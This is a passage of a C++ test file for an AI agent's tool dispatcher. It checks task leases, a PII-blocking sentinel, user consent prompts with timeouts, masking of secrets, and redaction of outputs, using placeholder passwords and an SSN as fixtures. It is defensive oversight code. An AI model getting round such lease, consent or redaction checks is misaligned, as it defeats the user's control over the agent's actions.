#include "agent/tool_dispatch.hpp"

#include "agent/planning.hpp"

#include "commands/registry.hpp"
#include "core/dispatcher.hpp"
#include "fakes/fake_gateway.hpp"
#include "fakes/test_runtime.hpp"
#include "openclaw/client.hpp"
#include "platform/event_sink.hpp"
#include "safety/firewall.hpp"
#include "safety/firewall_gate.hpp"
#include "safety/lease.hpp"
#include "support/async.hpp"
#include "support/log_capture.hpp"
#include "support/recording_sink.hpp"
#include "safety/sentinel.hpp"
#include "skills/builtin_tools.hpp"
#include "skills/registry.hpp"
#include "vault/unlock_requests.hpp"
#include "vault/vault_fixture.hpp"

#include <boost/asio/use_future.hpp>

#include <gtest/gtest.h>

#include <fstream>
#include <future>
#include <set>
#include <thread>

namespace kelo {
namespace tool_dispatch_test {

using nlohmann::json;
using namespace std::chrono_literals;

using test::eventually;
using test::RecordingSink;

// A tool the test lets finish when it chooses.
struct HeldTool {
  Notifier release;
  std::atomic<int> running{0};
  skills::ToolHandler handler() {
    return skills::make_handler([this](json args) -> Task<Result<json>> {
      running.fetch_add(1);
      co_await release.wait();
      co_return json{{"held", args}};
    });
  }
};

Task<Result<json>> echo_args(json args) { co_return args; }

// The node connection against the fake gateway, the dispatcher on it, the
// real lease holder, registry and sentinel, and the consent command behind a
// real command dispatcher.
class DispatchRig {
 public:
  explicit DispatchRig(std::size_t queue_capacity = openclaw::kInvokeQueueCapacity,
                       std::function<std::string(const std::string&)> task_of_call = {}) {
    clock = std::make_shared<ManualClock>();
    auto o = fake.connect_options(clock, "node");
    o.invoke_queue_capacity = queue_capacity;
    auto c = rt.run(openclaw::OpenClawClient::connect(o));
    if (!c) throw std::runtime_error(c.error());
    node = *c;

    models::PolicyConfig policy;
    policy.allowed_paths = {"/nowhere-allowed"};
    policy.consent_overrides["echo.read"] = models::ConsentMode::Observe;
    policy.consent_overrides["tools.list"] = models::ConsentMode::Observe;
    policy.consent_overrides["held.tool"] = models::ConsentMode::Observe;
    policy.velocity_overrides["echo.read"] = 100000;
    sentinel = std::make_shared<safety::SentinelCell>(safety::Sentinel(policy, clock));
    leases = std::make_shared<safety::LeaseCell>(clock);
    leases->leases.issue_lease("task-1",
                               {"echo.read", "desktop.click", "tools.list", "held.tool", "not.registered", "vault.read"},
                               {}, safety::kLeaseTtlSecs);
    skills = std::make_shared<skills::SkillRegistryCell>();
    add_tool("echo.read", skills::make_handler(echo_args));
    add_tool("gmail.send", skills::make_handler(echo_args));
    add_tool("desktop.click", skills::make_handler([this](json args) -> Task<Result<json>> {
      {
        std::lock_guard lk(m);
        click_args.push_back(args);
      }
      co_return json{{"clicked", true}};
    }));
    // What the agent's own catalogue tool does: it reads the registry.
    add_tool("tools.list", skills::make_handler([this](json) -> Task<Result<json>> {
      auto g = co_await skills->mutex.lock();
      auto names = skills->registry.tool_names();
      std::sort(names.begin(), names.end());
      co_return json(names);
    }));
    add_tool("held.tool", held.handler());

    // A vault with the user's profile, locked as start-up leaves one it
    // could not open; its own read tool reaches it.
    {
      Vault v = vault_folder.vault();
      if (!v.create(kVaultPassphrase) || !v.set("user_profile", json{{"name", "Ada"}})) throw std::runtime_error("vault");
      v.lock();
      vault = std::make_shared<VaultCell>(std::move(v));
    }
    add_tool("vault.read", skills::exec_vault_read(vault));
    unlock_requests = std::make_shared<VaultUnlockRequests>();

    consent_waiters = std::make_shared<ConsentWaiters>();
    consent_gate = std::make_shared<Semaphore>(1, 1);
    app = std::make_shared<RecordingSink>();
    auto states = std::make_shared<StateRegistry>();
    states->manage(consent_waiters);
    states->manage(vault);
    states->manage(unlock_requests);
    states->manage<EventSink>(app);
    commands = std::make_shared<Dispatcher>(rt.rt.executor(), states);
    kelo::commands::register_consent_commands(*commands);
    kelo::commands::register_vault_commands(*commands);
    kelo::commands::register_task_commands(*commands);

    DispatchHandles h{node, skills, sentinel, leases, app, consent_waiters, consent_gate, clock, task_of_call,
                      vault, unlock_requests};
    dispatcher_done = asio::co_spawn(rt.rt.executor(), dispatch_tool_calls(h), asio::use_future);
  }

  ~DispatchRig() {
    node->close_invoke_requests();
    held.release.notify();
    dispatcher_done.wait_for(10s);
  }

  void add_tool(const std::string& name, skills::ToolHandler h) {
    skills->registry.register_tool(skills::RegisteredTool{name, "test", json::object(), std::move(h), 0});
  }

  void invoke(const std::string& id, const std::string& command, json params, const std::string& task_id = "task-1",
              int count = 1) {
    json cmd{{"cmd", "invoke"}, {"id", id}, {"command", command}, {"params", params}, {"count", count}};
    if (!task_id.empty()) cmd["task_id"] = task_id;
    auto r = fake.send(cmd);
    ASSERT_EQ(r["sent_to"], 1) << r.dump();
  }

  json results() { return fake.control().state()["invoke_results"]; }

  // Changes the sentinel under its lock, as the task's planning would.
  void edit_sentinel(std::function<void(safety::Sentinel&)> edit) {
    auto run = [](std::shared_ptr<safety::SentinelCell> cell, std::function<void(safety::Sentinel&)> f) -> Task<void> {
      auto g = co_await cell->mutex.lock();
      f(cell->sentinel);
    };
    rt.run(run(sentinel, std::move(edit)));
  }

  void lease(const std::string& task, std::set<std::string> tools) {
    auto run = [](std::shared_ptr<safety::LeaseCell> cell, std::string t, std::set<std::string> names) -> Task<void> {
      auto g = co_await cell->mutex.lock();
      cell->leases.issue_lease(t, {names.begin(), names.end()}, {}, safety::kLeaseTtlSecs);
    };
    rt.run(run(leases, task, std::move(tools)));
  }

  // The n-th consent prompt (0-based) the app got, once it is there.
  std::optional<RecordingSink::Event> app_event(std::size_t n) {
    if (!app->wait_for("consent_required", n + 1, 10s)) return std::nullopt;
    std::size_t seen = 0;
    for (auto& e : app->events()) {
      if (e.name == "consent_required" && seen++ == n) return e;
    }
    return std::nullopt;
  }

  // Every result the gateway has received, once there are at least n.
  json wait_results(std::size_t n) {
    json out;
    bool ok = eventually([&] {
      out = results();
      return out.size() >= n;
    });
    EXPECT_TRUE(ok) << "only " << out.size() << " of " << n << " results: " << out.dump();
    return out;
  }

  // The answer the gateway got for `id`, waiting for it.
  json result_for(const std::string& id) {
    json found;
    bool ok = eventually([&] {
      for (const auto& r : results()) {
        if (r["id"] == id) {
          found = r;
          return true;
        }
      }
      return false;
    });
    EXPECT_TRUE(ok) << "no result for " << id;
    return found;
  }

  // consent_response through the command dispatcher; the answer or rejection.
  std::pair<bool, json> consent_response(json args) { return command("consent_response", std::move(args)); }

  // A front-end command through the command dispatcher; the answer or rejection.
  std::pair<bool, json> command(const std::string& name, json args) {
    auto done = std::make_shared<std::promise<std::pair<bool, json>>>();
    auto fut = done->get_future();
    CommandCall call{name, std::move(args),
                     Resolver([done](bool ok, json v) { done->set_value({ok, std::move(v)}); })};
    EXPECT_TRUE(commands->dispatch(call));
    if (fut.wait_for(10s) != std::future_status::ready) return {false, "no answer"};
    return fut.get();
  }

  std::size_t open_unlock_requests() {
    auto count = [](std::shared_ptr<VaultUnlockRequests> r) -> Task<std::size_t> {
      auto g = co_await r->mutex.lock();
      co_return r->by_task.size();
    };
    return rt.run(count(unlock_requests));
  }

  std::size_t open_waiters() {
    auto count = [](std::shared_ptr<ConsentWaiters> w) -> Task<std::size_t> {
      auto g = co_await w->mutex.lock();
      co_return w->waiters.size();
    };
    return rt.run(count(consent_waiters));
  }

  static constexpr const char* kVaultPassphrase = "correct horse battery";

  test::TestRuntime rt;
  test::FakeGateway fake;
  test::VaultFolder vault_folder;
  std::shared_ptr<VaultCell> vault;
  std::shared_ptr<VaultUnlockRequests> unlock_requests;
  std::shared_ptr<ManualClock> clock;
  std::shared_ptr<openclaw::OpenClawClient> node;
  std::shared_ptr<safety::SentinelCell> sentinel;
  std::shared_ptr<safety::LeaseCell> leases;
  std::shared_ptr<skills::SkillRegistryCell> skills;
  std::shared_ptr<ConsentWaiters> consent_waiters;
  std::shared_ptr<Semaphore> consent_gate;
  std::shared_ptr<RecordingSink> app;
  std::shared_ptr<Dispatcher> commands;
  HeldTool held;
  std::mutex m;
  std::vector<json> click_args;
  std::future<void> dispatcher_done;
};

// A refusal as the gateway receives it: the reason under `error`, where the
// gateway reads it for the agent, and as the payload's only member.
json refusal(const std::string& id, const std::string& code, const std::string& text) {
  return json{{"error", {{"code", code}, {"message", text}}}, {"id", id}, {"ok", false}, {"payload", {{"error", text}}}};
}

// Lease first, then registration, then the sentinel: each refusal names the
// first check that failed, and a later check is never reached.
TEST(ToolDispatch, ChecksRunLeaseThenRegistryThenSentinel) {
  test::LogCapture logs("kelo_lib::core::tool_dispatch");
  DispatchRig rig;
  struct Case {
    std::string id, task, tool;
    json params;
    json expect;
  };
  const Case cases[] = {
      // No task id: the call belongs to no task, whatever the tool.
      {"c1", "", "echo.read", json::object(),
       refusal("c1", "LEASE_REJECTED",
               "Lease rejected: the call belongs to no task: no task of Kelo's is running on the agent now")},
      // Outside the lease although registered and the sentinel would ask.
      {"c2", "task-1", "gmail.send", {{"to", "a@b.c"}},
       refusal("c2", "LEASE_REJECTED", "Lease rejected: tool 'gmail.send' not in lease scope")},
      // Neither leased nor registered: the lease speaks.
      {"c3", "task-9", "no.such", json::object(),
       refusal("c3", "LEASE_REJECTED", "Lease rejected: no active lease for task 'task-9'")},
      // Leased but not registered.
      {"c4", "task-1", "not.registered", json::object(), refusal("c4", "UNKNOWN_TOOL", "Unknown tool: not.registered")},
      // Leased and registered, the sentinel blocks.
      {"c5", "task-1", "echo.read", {{"q", "my ssn is 123-45-6789"}},
       refusal("c5", "SENTINEL_BLOCKED", "Sentinel blocked: PII detected and blocked: ssn")},
      {"c6", "task-1", "echo.read", {{"q", "weather"}},
       json{{"id", "c6"}, {"ok", true}, {"payload", {{"q", "weather"}}}}},
  };
  for (const auto& c : cases) rig.invoke(c.id, c.tool, c.params, c.task);
  auto results = rig.wait_results(std::size(cases));
  ASSERT_EQ(results.size(), std::size(cases));
  for (std::size_t i = 0; i < std::size(cases); ++i) EXPECT_EQ(results[i], cases[i].expect) << cases[i].id;

  // The sentinel never saw the calls refused before it: no rate count for them.
  auto seen_by_sentinel = [&](std::string tool) {
    auto probe = [](std::shared_ptr<safety::SentinelCell> s, std::string t) -> Task<bool> {
      auto g = co_await s->mutex.lock();
      co_return s->sentinel.velocity_window(t) != nullptr;
    };
    return rig.rt.run(probe(rig.sentinel, std::move(tool)));
  };
  EXPECT_FALSE(seen_by_sentinel("gmail.send"));
  EXPECT_FALSE(seen_by_sentinel("not.registered"));
  EXPECT_TRUE(seen_by_sentinel("echo.read"));

  // One line per refusal, none for the success.
  EXPECT_EQ(logs.trimmed_lines(),
            (std::vector<std::string>{
                "warning [Dispatch] Lease rejected: task= tool=echo.read — the call belongs to no task: no task of Kelo's is "
                "running on the agent now",
                "warning [Dispatch] Lease rejected: task=task-1 tool=gmail.send — tool 'gmail.send' not in lease scope",
                "warning [Dispatch] Lease rejected: task=task-9 tool=no.such — no active lease for task 'task-9'",
                "warning [Dispatch] Unknown tool rejected: task=task-1 tool=not.registered — not registered",
                "warning [Dispatch] Sentinel blocked: task=task-1 tool=echo.read — PII detected and blocked: ssn",
            }));
  EXPECT_EQ(rig.app->events().size(), 0u);
}

// The lease is checked for the task the call resolves to: the gateway's own
// requests name no task, and a run id names its task.
TEST(ToolDispatch, CallsAreCheckedForTheTaskTheyResolveTo) {
  DispatchRig rig(openclaw::kInvokeQueueCapacity, [](const std::string& named) -> std::string {
    if (named.empty() || named == "kelo-plan-task-1") return "task-1";
    return named;
  });
  rig.invoke("r1", "echo.read", {{"n", 1}}, "");
  rig.invoke("r2", "echo.read", {{"n", 2}}, "kelo-plan-task-1");
  rig.invoke("r3", "echo.read", {{"n", 3}}, "task-9");
  auto results = rig.wait_results(3);
  ASSERT_EQ(results.size(), 3u);
  EXPECT_EQ(results[0], (json{{"id", "r1"}, {"ok", true}, {"payload", {{"n", 1}}}}));
  EXPECT_EQ(results[1], (json{{"id", "r2"}, {"ok", true}, {"payload", {{"n", 2}}}}));
  EXPECT_EQ(results[2], refusal("r3", "LEASE_REJECTED", "Lease rejected: no active lease for task 'task-9'"));
}

// The gateway's own form (arguments as JSON text) and an object under
// `params` read the same.
TEST(ToolDispatch, ArgumentsAsTextOrObject) {
  DispatchRig rig;
  rig.invoke("t1", "echo.read", {{"n", 1}});
  rig.fake.send({{"cmd", "invoke"},
                 {"id", "t2"},
                 {"command", "echo.read"},
                 {"params", {{"n", 2}}},
                 {"params_object", true},
                 {"task_id", "task-1"}});
  auto results = rig.wait_results(2);
  EXPECT_EQ(results[0]["payload"], json({{"n", 1}}));
  EXPECT_EQ(results[1]["payload"], json({{"n", 2}}));
}

struct ConsentCase {
  std::string name;
  json response;  // without draft_id
  json expect_result;
  std::optional<json> expect_args;  // what the tool ran with; none when it did not run
};

// Approval runs the drafted call (edits merged when they are an object),
// denial answers "rejected" with its reason at once: the manual clock never
// moves here.
TEST(ToolDispatch, ConsentAnswers) {
  test::LogCapture logs("kelo_lib::core::tool_dispatch");
  DispatchRig rig;
  const json ok_payload{{"clicked", true}};
  const ConsentCase cases[] = {
      {"approve", {{"approved", true}}, ok_payload, json{{"x", 1}, {"y", 2}}},
      {"edits object", {{"approved", true}, {"edits", {{"x", 5}, {"z", true}}}}, ok_payload,
       json{{"x", 5}, {"y", 2}, {"z", true}}},
      {"empty edits", {{"approved", true}, {"edits", json::object()}}, ok_payload, json{{"x", 1}, {"y", 2}}},
      {"edits text", {{"approved", true}, {"edits", "x=5"}}, ok_payload, json{{"x", 1}, {"y", 2}}},
      {"edits array", {{"approved", true}, {"edits", {1, 2}}}, ok_payload, json{{"x", 1}, {"y", 2}}},
      {"edits null", {{"approved", true}, {"edits", nullptr}}, ok_payload, json{{"x", 1}, {"y", 2}}},
      {"deny", {{"approved", false}, {"edits", {{"x", 9}}}}, json{{"error", "rejected: denied by the user"}},
       std::nullopt},
  };
  auto start = rig.clock->steady_now();
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    const auto& c = cases[i];
    std::string id = "k" + std::to_string(i);
    rig.invoke(id, "desktop.click", {{"x", 1}, {"y", 2}});
    auto ev = rig.app_event(i);
    ASSERT_TRUE(ev) << c.name;
    EXPECT_EQ(ev->name, "consent_required");
    const json& p = ev->payload;
    std::string draft = p.value("draft_id", "");
    EXPECT_EQ(draft.size(), 8u);
    EXPECT_EQ(p, json({{"draft_id", draft},
                       {"task_id", "task-1"},
                       {"action_type", "desktop.click"},
                       {"params", {{"x", 1}, {"y", 2}}},
                       {"timeout_secs", 120},
                       {"extensions", kConsentExtensions}}));
    json args = c.response;
    args["draft_id"] = draft;
    EXPECT_EQ(rig.consent_response(args), std::make_pair(true, json())) << c.name;
    auto r = rig.result_for(id);
    EXPECT_EQ(r["ok"], c.expect_args.has_value()) << c.name;
    EXPECT_EQ(r["payload"], c.expect_result) << c.name;
    if (!c.expect_args) {
      EXPECT_EQ(r, refusal(id, "CONSENT_REJECTED", "rejected: denied by the user")) << c.name;
      // The chat hears that the step was refused, as it hears one run out.
      ASSERT_TRUE(rig.app->wait_for("consent_closed", 1, 10s));
      EXPECT_EQ(rig.app->payloads("consent_closed").back(),
                (json{{"action_type", "desktop.click"}, {"denied", true}, {"draft_id", draft}, {"task_id", "task-1"}}));
    }
    std::lock_guard lk(rig.m);
    if (c.expect_args) {
      ASSERT_FALSE(rig.click_args.empty()) << c.name;
      EXPECT_EQ(rig.click_args.back(), *c.expect_args) << c.name;
      rig.click_args.clear();
    } else {
      EXPECT_TRUE(rig.click_args.empty()) << c.name;
    }
  }
  EXPECT_EQ(rig.clock->steady_now(), start);
  EXPECT_EQ(rig.results().size(), std::size(cases));
  EXPECT_EQ(rig.open_waiters(), 0u);
  // Only the denial logs, once; approved calls that ran log nothing.
  EXPECT_EQ(logs.trimmed_lines(), (std::vector<std::string>{"warning [Dispatch] Consent refused: task=task-1 "
                                                            "tool=desktop.click — denied by the user"}));
}

// A secret the task's plan carries is shown masked wherever the prompt
// holds it, and the approved call runs with it as it was made.
TEST(ToolDispatch, APlannedSecretIsShownMaskedAndRunsAsCalled) {
  DispatchRig rig;
  const std::string secret = "Hunter2-9xQ7";
  rig.edit_sentinel([&](safety::Sentinel& s) {
    safety::PlanStep step;
    step.tool = "desktop.click";
    step.args = {{"x", 1}, {"y", 2}, {"password", secret}};
    step.description = "press the button labelled " + secret;
    s.set_task_intent("task-1", safety::TaskIntent{"press OK with [REDACTED]", {step}});
  });
  rig.invoke("k", "desktop.click", {{"x", 1}, {"y", 2}, {"label", secret}});
  auto ev = rig.app_event(0);
  ASSERT_TRUE(ev);
  const json& p = ev->payload;
  EXPECT_EQ(p.dump().find(secret), std::string::npos) << p.dump();
  EXPECT_EQ(p["params"], json({{"x", 1}, {"y", 2}, {"label", "••••••"}}));
  EXPECT_EQ(p["planned_params"], json({{"x", 1}, {"y", 2}, {"password", "••••••"}}));
  EXPECT_EQ(p["step_description"], "press the button labelled ••••••");
  EXPECT_EQ(rig.consent_response({{"draft_id", p["draft_id"]}, {"approved", true}}), std::make_pair(true, json()));
  EXPECT_EQ(rig.result_for("k")["ok"], true);
  std::lock_guard lk(rig.m);
  ASSERT_FALSE(rig.click_args.empty());
  EXPECT_EQ(rig.click_args.back(), json({{"x", 1}, {"y", 2}, {"label", secret}}));
}

// Unanswered for its limit on the clock (the standard 120 s, or one set
// shorter), which its prompt names: "rejected" and why, the draft is gone,
// the window hears the prompt closed for want of an answer, and a late
// answer changes nothing.
TEST(ToolDispatch, ConsentTimesOutAtItsLimit) {
  for (const std::optional<int> set : {std::optional<int>{}, std::optional<int>{7}}) {
    const int limit = set.value_or(120);
    SCOPED_TRACE(limit);
    test::LogCapture logs("kelo_lib::core::tool_dispatch");
    DispatchRig rig;
    if (set) rig.consent_waiters->limit = std::chrono::seconds(*set);
    rig.invoke("late", "desktop.click", {{"x", 1}});
    auto ev = rig.app_event(0);
    ASSERT_TRUE(ev);
    std::string draft = ev->payload["draft_id"];
    EXPECT_EQ(ev->payload["timeout_secs"], limit);
    ASSERT_TRUE(eventually([&] { return rig.clock->pending_timers() > 0; })) << "the prompt's wait is on the clock";

    rig.clock->advance(std::chrono::seconds(limit - 1));
    EXPECT_EQ(rig.open_waiters(), 1u) << "still open before its limit";
    EXPECT_TRUE(rig.results().empty());
    EXPECT_EQ(rig.app->count("consent_closed"), 0u);

    rig.clock->advance(1s);
    const std::string why = "no answer within " + std::to_string(limit) + " s";
    EXPECT_EQ(rig.result_for("late"), refusal("late", "CONSENT_REJECTED", "rejected: " + why));
    EXPECT_EQ(logs.trimmed_lines(), (std::vector<std::string>{"warning [Dispatch] Consent refused: task=task-1 "
                                                              "tool=desktop.click — " + why}));
    EXPECT_TRUE(eventually([&] { return rig.open_waiters() == 0; }));
    ASSERT_TRUE(rig.app->wait_for("consent_closed", 1, 10s));
    EXPECT_EQ(rig.app->payloads("consent_closed").at(0), (json{{"action_type", "desktop.click"},
                                                              {"draft_id", draft},
                                                              {"task_id", "task-1"},
                                                              {"timed_out", true},
                                                              {"timeout_secs", limit}}));

    EXPECT_EQ(rig.consent_response({{"draft_id", draft}, {"approved", true}}), std::make_pair(true, json()));
    EXPECT_EQ(rig.consent_response({{"draft_id", "never-issued"}, {"approved", true}}), std::make_pair(true, json()));
    std::this_thread::sleep_for(50ms);
    EXPECT_EQ(rig.results().size(), 1u);
    std::lock_guard lk(rig.m);
    EXPECT_TRUE(rig.click_args.empty());
  }
}

// More time, asked for while a prompt waits, is given a bounded number of
// times and honoured: the wait goes on one more limit each time, then ends
// unanswered, the window told the whole wait. The passphrase prompt the
// same. Asked for after the end, or past the bound, it is refused.
TEST(ToolDispatch, MoreTimeForAnOpenPrompt) {
  DispatchRig rig;
  rig.consent_waiters->limit = 10s;
  rig.invoke("slow", "desktop.click", {{"x", 1}});
  auto ev = rig.app_event(0);
  ASSERT_TRUE(ev);
  const std::string draft = ev->payload["draft_id"];
  EXPECT_EQ(ev->payload["extensions"], kConsentExtensions);
  ASSERT_TRUE(eventually([&] { return rig.clock->pending_timers() > 0; }));
  const json more{{"draft_id", draft}};
  for (int i = 1; i <= kConsentExtensions; ++i) {
    EXPECT_EQ(rig.command("consent_extend", more),
              std::make_pair(true, json{{"added_secs", 10}, {"extensions", kConsentExtensions - i}}));
  }
  EXPECT_EQ(rig.command("consent_extend", more),
            std::make_pair(false, json("This prompt has had all the time it can get")));
  for (int i = 0; i <= kConsentExtensions; ++i) {
    rig.clock->advance(9s);
    EXPECT_EQ(rig.open_waiters(), 1u) << "still open in wait " << i;
    EXPECT_TRUE(rig.results().empty());
    rig.clock->advance(1s);
    if (i < kConsentExtensions) ASSERT_TRUE(eventually([&] { return rig.clock->pending_timers() > 0; }));
  }
  EXPECT_EQ(rig.result_for("slow"), refusal("slow", "CONSENT_REJECTED", "rejected: no answer within 10 s"));
  ASSERT_TRUE(rig.app->wait_for("consent_closed", 1, 10s));
  EXPECT_EQ(rig.app->payloads("consent_closed").at(0)["timeout_secs"], 10 * (kConsentExtensions + 1));
  EXPECT_EQ(rig.command("consent_extend", more),
            std::make_pair(false, json("This prompt is no longer waiting for an answer")));

  // The passphrase prompt of a task.
  rig.edit_sentinel([](safety::Sentinel& s) { s.set_task_verdict("task-1", safety::GuardianVerdict::allow()); });
  rig.invoke("v1", "vault.read", {{"key", "user_profile"}});
  ASSERT_TRUE(rig.app->wait_for("passphrase_required", 1, 10s));
  ASSERT_TRUE(eventually([&] { return rig.clock->pending_timers() > 0; }));
  const json task{{"task_id", "task-1"}};
  EXPECT_EQ(rig.command("passphrase_extend", task),
            std::make_pair(true, json{{"added_secs", 120}, {"extensions", kPassphraseExtensions - 1}}));
  rig.clock->advance(120s);
  ASSERT_TRUE(eventually([&] { return rig.clock->pending_timers() > 0; }));
  EXPECT_EQ(rig.open_unlock_requests(), 1u) << "its wait goes on";
  EXPECT_EQ(rig.app->count("passphrase_closed"), 0u);
  rig.clock->advance(120s);
  EXPECT_EQ(rig.result_for("v1"),
            refusal("v1", "VAULT_LOCKED", "The vault is locked and no passphrase came within 120 s: vault.read did not run"));
  ASSERT_TRUE(rig.app->wait_for("passphrase_closed", 1, 10s));
  EXPECT_EQ(rig.app->payloads("passphrase_closed").at(0), (json{{"task_id", "task-1"}, {"timed_out", true}}));
  EXPECT_EQ(rig.command("passphrase_extend", task), std::make_pair(false, json("No task is waiting for a passphrase")));
}

// A prompt shows no secret its call carries in the clear: an address's
// password and its query's secret members, and a member named as a secret,
// hidden wherever they appear in the prompt's texts, the task's words too.
TEST(ToolDispatch, APromptHidesTheSecretsOfItsCall) {
  DispatchRig rig;
  rig.edit_sentinel([](safety::Sentinel& s) {
    s.set_task_intent("task-1", {"Sign in with Hunter2-9xQ7 and pin 4711-99 then click", {}});
  });
  rig.invoke("p1", "desktop.click",
             {{"x", 1}, {"url", "https://ada:Hunter2-9xQ7@shop.example/login?user=ada&pin=4711-99"}, {"password", "s3cr3t!"}});
  auto ev = rig.app_event(0);
  ASSERT_TRUE(ev);
  const json& p = ev->payload;
  EXPECT_EQ(p["params"], (json{{"x", 1},
                               {"url", "https://ada:••••••@shop.example/login?user=ada&pin=••••••"},
                               {"password", "••••••"}}));
  EXPECT_EQ(p["task_instruction"], "Sign in with •••••• and pin •••••• then click");
  EXPECT_EQ(p["draft_id"].get<std::string>().size(), 8u);
  EXPECT_EQ(rig.consent_response({{"draft_id", p["draft_id"]}, {"approved", false}}), std::make_pair(true, json()));
  EXPECT_EQ(rig.result_for("p1")["ok"], false);
}

TEST(ToolDispatch, ConsentResponseArgumentsAreChecked) {
  DispatchRig rig;
  auto missing = rig.consent_response({{"draft_id", "abcd1234"}});
  EXPECT_FALSE(missing.first);
  EXPECT_EQ(missing.second, invalid_args("approved", "consent_response",
                                         "command consent_response missing required key approved"));
  auto typed = rig.consent_response({{"draft_id", 5}, {"approved", true}});
  EXPECT_FALSE(typed.first);
  EXPECT_EQ(typed.second,
            invalid_args("draft_id", "consent_response", "invalid type: integer `5`, expected a string"));
}

// A prompt waits for the permit of whoever holds it, and a second prompt
// does not open while the first is unanswered.
TEST(ToolDispatch, OnePromptAtATime) {
  DispatchRig rig;
  ASSERT_TRUE(rig.consent_gate->try_acquire());  // another holder, e.g. a post-step's prompt
  rig.invoke("p1", "desktop.click", {{"x", 1}});
  ASSERT_TRUE(eventually([&] { return rig.consent_gate->waiting() == 1; }));
  EXPECT_EQ(rig.app->events().size(), 0u) << "no prompt while the permit is held";
  rig.consent_gate->release();

  auto first = rig.app_event(0);
  ASSERT_TRUE(first);
  rig.invoke("p2", "desktop.click", {{"x", 2}});
  rig.invoke("e1", "echo.read", {{"q", 1}});
  std::this_thread::sleep_for(100ms);
  EXPECT_EQ(rig.app->events().size(), 1u);
  EXPECT_EQ(rig.open_waiters(), 1u);
  EXPECT_EQ(rig.consent_gate->available(), 0u);

  rig.consent_response({{"draft_id", first->payload["draft_id"]}, {"approved", false}});
  auto second = rig.app_event(1);
  ASSERT_TRUE(second);
  EXPECT_EQ(second->payload["params"], json({{"x", 2}}));
  rig.consent_response({{"draft_id", second->payload["draft_id"]}, {"approved", true}});
  auto results = rig.wait_results(3);
  EXPECT_EQ(results[0], refusal("p1", "CONSENT_REJECTED", "rejected: denied by the user"));
  EXPECT_EQ(results[1]["id"], "p2");
  EXPECT_EQ(results[1]["ok"], true);
  EXPECT_EQ(results[2]["id"], "e1");
  EXPECT_TRUE(eventually([&] { return rig.consent_gate->available() == 1; })) << "the permit is given back";
}

// The registry is locked only to find the handler: a tool that reads the
// registry is answered, and registrations go on, while another tool runs.
TEST(ToolDispatch, RegistryStaysFreeWhileAToolRuns) {
  DispatchRig rig;
  // A tool run outside the dispatcher (a post-step) holds on.
  auto run_outside = [](std::shared_ptr<skills::SkillRegistryCell> cell) -> Task<std::string> {
    json args{{"a", 1}};
    auto r = co_await skills::find_tool(*cell, "held.tool", std::move(args));
    if (!r) co_return r.error();
    co_return r->dump();
  };
  auto outside = asio::co_spawn(rig.rt.rt.executor(), run_outside(rig.skills), asio::use_future);
  ASSERT_TRUE(eventually([&] { return rig.held.running.load() == 1; }));

  rig.invoke("list", "tools.list", json::object());
  EXPECT_EQ(rig.result_for("list"),
            json({{"id", "list"},
                  {"ok", true},
                  {"payload", {"desktop.click", "echo.read", "gmail.send", "held.tool", "tools.list", "vault.read"}}}));

  auto add = [](std::shared_ptr<skills::SkillRegistryCell> cell) -> Task<bool> {
    auto g = co_await cell->mutex.lock();
    cell->registry.register_tool(skills::RegisteredTool{"late.tool", "test", json::object(),
                                                        skills::make_handler(echo_args), 0});
    co_return cell->registry.has_tool("late.tool");
  };
  EXPECT_TRUE(rig.rt.run(add(rig.skills)));

  // A dispatched tool that holds on does not hold the registry either.
  rig.invoke("held", "held.tool", {{"b", 2}});
  ASSERT_TRUE(eventually([&] { return rig.held.running.load() == 2; }));
  EXPECT_TRUE(rig.rt.run([](std::shared_ptr<skills::SkillRegistryCell> cell) -> Task<bool> {
    auto g = co_await cell->mutex.lock();
    co_return cell->registry.has_tool("late.tool");
  }(rig.skills)));

  rig.held.release.notify();
  ASSERT_EQ(outside.wait_for(10s), std::future_status::ready);
  EXPECT_EQ(outside.get(), R"({"held":{"a":1}})");
  rig.held.release.notify();
  EXPECT_EQ(rig.result_for("held")["payload"], json({{"held", {{"b", 2}}}}));
}

// What the gateway receives is always the redacted text: parsed again when it
// still is JSON, else as a JSON string; never the raw result.
TEST(ToolDispatch, OutputRedactionFailsClosed) {
  models::PolicyConfig policy;
  policy.pii_overrides["credit_card"] = models::PiiAction::Mask;
  safety::Sentinel sentinel(policy, std::make_shared<ManualClock>());
  struct Case {
    json result;
    json payload;
  };
  const Case cases[] = {
      {json{{"note", "plain"}, {"n", 3}}, json{{"note", "plain"}, {"n", 3}}},
      {json{{"key", "sk-abcdefghijklmnopqrstuvwx"}}, json{{"key", "[REDACTED]"}}},
      {json{{"call", "ring 555-123-4567"}}, json{{"call", "ring ***-***-4567"}}},
      // A number read as a phone number: the mask is no JSON any more.
      {json{{"phone", 5551234567}}, json(R"({"phone":***-***-4567})")},
      // A card number as a number, under a policy that masks cards.
      {json{{"card", 4111111111111111}}, json(R"({"card":****-****-****-1111})")},
      // Not UTF-8: the text cannot be written, an empty text goes.
      {json(std::string("\xff\xfe")), json("")},
  };
  for (const auto& c : cases) EXPECT_EQ(redacted_payload(sentinel, c.result), c.payload) << c.result.dump(-1, ' ', false, json::error_handler_t::replace);

  // And through the gateway: the digits never leave.
  DispatchRig rig;
  rig.add_tool("echo.read", skills::make_handler([](json) -> Task<Result<json>> {
    co_return json{{"phone", 5551234567}};
  }));
  rig.invoke("r1", "echo.read", json::object());
  auto r = rig.result_for("r1");
  EXPECT_EQ(r, json({{"id", "r1"}, {"ok", true}, {"payload", R"({"phone":***-***-4567})"}}));
  EXPECT_EQ(rig.fake.control().state().dump().find("5551234567"), std::string::npos);
}

// A tool's failure, and a tool that throws, are answered with their text.
TEST(ToolDispatch, ToolFailuresAreAnswered) {
  DispatchRig rig;
  rig.add_tool("echo.read", skills::make_handler([](json args) -> Task<Result<json>> {
    if (args.value("throw", false)) throw std::runtime_error("tool blew up");
    co_return Error{"Gmail is not connected"};
  }));
  rig.invoke("f1", "echo.read", json::object());
  rig.invoke("f2", "echo.read", {{"throw", true}});
  rig.invoke("f3", "tools.list", json::object());
  auto results = rig.wait_results(3);
  EXPECT_EQ(results[0], refusal("f1", "TOOL_FAILED", "Gmail is not connected"));
  EXPECT_EQ(results[1], refusal("f2", "TOOL_FAILED", "tool blew up"));
  EXPECT_EQ(results[2]["ok"], true) << "the dispatcher lives on";
}

// Every kind of refusal writes one warn line naming the task, the tool and
// the reason, with the personal data in any of them masked, and answers the
// gateway with the reason where it reads it. Nothing else logs.
TEST(ToolDispatch, EachRefusalLogsOneRedactedLine) {
  test::LogCapture logs("kelo_lib::core::tool_dispatch");
  DispatchRig rig;
